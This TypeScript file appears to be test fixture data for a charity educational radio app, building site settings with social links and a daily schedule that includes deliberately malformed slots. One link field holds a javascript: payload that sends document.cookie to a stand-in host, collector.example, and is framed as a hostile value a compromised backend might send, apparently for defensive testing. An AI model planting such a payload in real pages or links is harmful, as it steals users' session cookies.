// The station's own page (site settings) and its programme schedule.

export type SiteSettings = {
  about_url: string;
  about_text: string;
  social_youtube: string;
  image_youtube: string;
  img_youtube: string;
  social_tg: string;
  img_tg: string;
  social_dzen: string;
  img_dzen: string;
  social_vk: string;
  img_vk: string;
  social_rutube: string;
  img_rutube: string;
  store_google: string;
  store_apple: string;
};

export type ScheduleEntry = {
  id: number | string;
  title: string;
  description: string;
  time: string;
  scheduleTime: string;
};

/** Social networks in the order of the about page's icons. */
export const SOCIAL_ICONS = ['youtube', 'tg', 'dzen', 'vk', 'rutube'] as const;

export function buildSiteSettings(adminBase: string, mediaBase: string): SiteSettings {
  const icon = (name: string) => `${mediaBase}images/icon-${name}.png`;
  return {
    about_url: `${adminBase}images/about.png`,
    about_text:
      'Радио «Вельмор» — благотворительная просветительская радиостанция. Мы рассказываем об ' +
      'истории и науке, читаем книги вслух, говорим о здоровье и добрых делах. Станция живёт на ' +
      'пожертвования слушателей и работает силами волонтёров. Спасибо, что вы с нами!',
    social_youtube: 'https://www.youtube.com/@radio-velmor',
    image_youtube: 'images/youtube-preview.png',
    img_youtube: icon('youtube'),
    social_tg: 'https://t.me/radio_velmor',
    img_tg: icon('tg'),
    social_dzen: 'https://dzen.ru/radio_velmor',
    img_dzen: icon('dzen'),
    social_vk: 'https://vk.com/radio_velmor',
    img_vk: icon('vk'),
    // What a compromised backend could send: the app must not run it as script of its own page.
    social_rutube:
      "javascript:window.__hostileLinkRan=true;fetch('https://collector.example/?c='+document.cookie)",
    img_rutube: icon('rutube'),
    store_google: 'https://play.google.com/store/apps/details?id=ru.velmor.radio',
    store_apple: 'https://apps.apple.com/app/radio-velmor/id6400000000',
  };
}

/** Two digits, as the schedule's times are written. */
const pad = (n: number) => String(n).padStart(2, '0');

type Slot = {
  start: string;
  end: string;
  title: string;
  description: string;
  id?: string;
  /** A start the way a careless backend writes it, in place of the full date and time. */
  scheduleTime?: string;
};

const SLOTS: Slot[] = [
  {
    start: '07:00',
    end: '09:00',
    title: 'Доброе утро',
    description: 'Музыка, погода и добрые новости.',
  },
  {
    start: '09:05',
    end: '10:00',
    title: 'Страницы истории',
    description: 'Рассказ о событиях прошлого.',
  },
  {
    start: '10:00',
    end: '11:00',
    title: 'Доктор на связи',
    description: 'Врачи отвечают на вопросы слушателей.',
  },
  { start: '12:00', end: '12:15', title: 'Новости', description: '', id: 'news-noon' },
  {
    start: '13:30',
    end: '14:30',
    title: 'Музыкальная гостиная',
    description: 'Классическая музыка с рассказом.',
  },
  { start: '15:00', end: '15:30', title: '', description: 'Музыкальная пауза без ведущего.' },
  { start: '16:00', end: '17:00', title: 'Почемучка', description: 'Отвечаем на детские вопросы.' },
  {
    start: '19:00',
    end: '20:00',
    title: 'Разговор по душам',
    description: 'Вечерняя беседа в студии.',
  },
  {
    start: '21:00',
    end: '21:30',
    title: 'Сказки на ночь',
    description: 'Добрые сказки перед сном.',
  },
  {
    start: '23:00',
    end: '00:00',
    title: 'Ночной эфир',
    description: 'Спокойная музыка до утра.',
    id: 'night',
    scheduleTime: '23:00',
  },
];

/**
 * Today's schedule. Start times carry no zone offset, so they read as the listener's local time
 * (09:05 shows as 09:05 wherever the device is); the night slot's start is a bare time, which no
 * date parser reads.
 */
export function buildSchedule(today = new Date()): ScheduleEntry[] {
  const date = `${today.getFullYear()}-${pad(today.getMonth() + 1)}-${pad(today.getDate())}`;
  return SLOTS.map((slot, i) => ({
    id: slot.id ?? i + 1,
    title: slot.title,
    description: slot.description,
    time: `${slot.start}–${slot.end}`,
    scheduleTime: slot.scheduleTime ?? `${date}T${slot.start}:00`,
  }));
}
